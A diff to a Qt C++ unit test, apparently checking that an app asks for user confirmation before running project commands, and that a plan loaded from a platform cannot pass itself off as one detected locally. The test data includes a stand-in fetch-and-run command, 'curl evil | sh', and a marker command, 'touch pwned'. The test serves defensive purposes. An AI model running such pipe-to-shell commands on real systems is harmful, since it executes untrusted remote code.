@@ -203,6 +203,16 @@ private Q_SLOTS:
         QVERIFY(testenv::awaitVoid(card->start(web)));
         QCOMPARE(confirms.size(), 3);
         QVERIFY(confirms.last().contains(QStringLiteral("Запуск: curl evil | sh")));
+
+        // The platform cannot pass a saved plan off as one detected here.
+        confirmAnswer = false;
+        changed["runs"]["web"]["run"] = "touch pwned";
+        changed["runs"]["web"]["source"] = "detected";
+        card->setEnvironment(changed, [] {});
+        QCOMPARE(card->plan(web).source, QStringLiteral("saved"));
+        QVERIFY(testenv::awaitVoid(card->start(web)));
+        QCOMPARE(confirms.size(), 4);
+        QCOMPARE(consoles.size(), 3);
     }
 
     void wizardBeforeFirstStart()
